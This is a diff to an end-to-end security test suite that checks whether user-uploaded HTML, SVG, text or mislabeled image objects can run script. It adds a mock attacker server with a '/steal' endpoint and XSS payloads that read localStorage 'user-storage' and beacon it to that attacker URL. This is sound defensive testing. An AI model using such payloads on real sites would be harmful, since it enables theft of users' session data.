@@ -1,7 +1,7 @@
 import { createServer, type Server } from 'node:http';
 import type { AddressInfo } from 'node:net';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
-import { startE2e, type E2eEnv } from './harness';
+import { seedSession, startE2e, type E2eEnv } from './harness';
 
 /**
  * Pages of another site on this machine (another loopback port) that try to
@@ -10,6 +10,8 @@ import { startE2e, type E2eEnv } from './harness';
 let env: E2eEnv;
 let attacker: Server;
 let attackerUrl: string;
+/** What stolen values reached the hostile site. */
+const stolen: string[] = [];
 
 /** What a hostile page runs: read the confirm pages, post approvals, then ask for the token. */
 function attackScript(service: string): string {
@@ -52,6 +54,12 @@ beforeAll(async () => {
   const script = attackScript(env.url);
   attacker = createServer((req, res) => {
     const url = new URL(req.url ?? '/', 'http://x');
+    if (url.pathname === '/steal') {
+      stolen.push(url.searchParams.get('v') ?? '');
+      res.writeHead(204);
+      res.end();
+      return;
+    }
     // The same attack from the page itself, or from a sandboxed frame whose origin is "null".
     const page =
       url.pathname === '/sandboxed'
@@ -101,6 +109,34 @@ describe('sign-in from another site', () => {
     expect(report).toEqual({ readForm: false, readList: false, token: null });
     const { tickets } = await env.control.get<{ tickets: { ticket: string; status: string; userId: number | null }[] }>('/wx-tickets');
     expect(tickets.find((t) => t.ticket === data.ticket)).toMatchObject({ status: 'waiting', userId: null });
+    await context.close();
+  });
+});
+
+describe('stored objects opened by their address', () => {
+  it.each([
+    ['an HTML page', 'text/html'],
+    ['an SVG picture', 'image/svg+xml'],
+    ['plain text holding HTML', 'text/plain'],
+    ['a "picture" holding HTML', 'image/png'],
+  ])('%s runs no script and cannot read the page storage', async (_name, contentType) => {
+    stolen.length = 0;
+    const { context, seed } = await env.openPage();
+    const payload = `<img src="${attackerUrl}/steal?v=ran" onerror="1">`;
+    const script = `new Image().src = '${attackerUrl}/steal?v=' + encodeURIComponent(localStorage.getItem('user-storage') || 'none');`;
+    const body =
+      contentType === 'image/svg+xml'
+        ? `<svg xmlns="http://www.w3.org/2000/svg"><script>${script}</script></svg>`
+        : `<!doctype html><html><body>${payload}<script>${script}</script></body></html>`;
+    const key = `lssj/upload/${seed!.user.id}/object-${contentType.replace(/\W/g, '')}`;
+    const placed = await fetch(`${env.url}/__test/objects?key=${encodeURIComponent(key)}&contentType=${encodeURIComponent(contentType)}`, { method: 'POST', body });
+    const { url } = (await placed.json()) as { url: string };
+    await seedSession(context, seed!);
+    const page = await context.newPage();
+    // A download aborts the navigation; a shown document stays.
+    await page.goto(url).catch(() => undefined);
+    await page.waitForTimeout(1000);
+    expect(stolen).toEqual([]);
     await context.close();
   });
 });
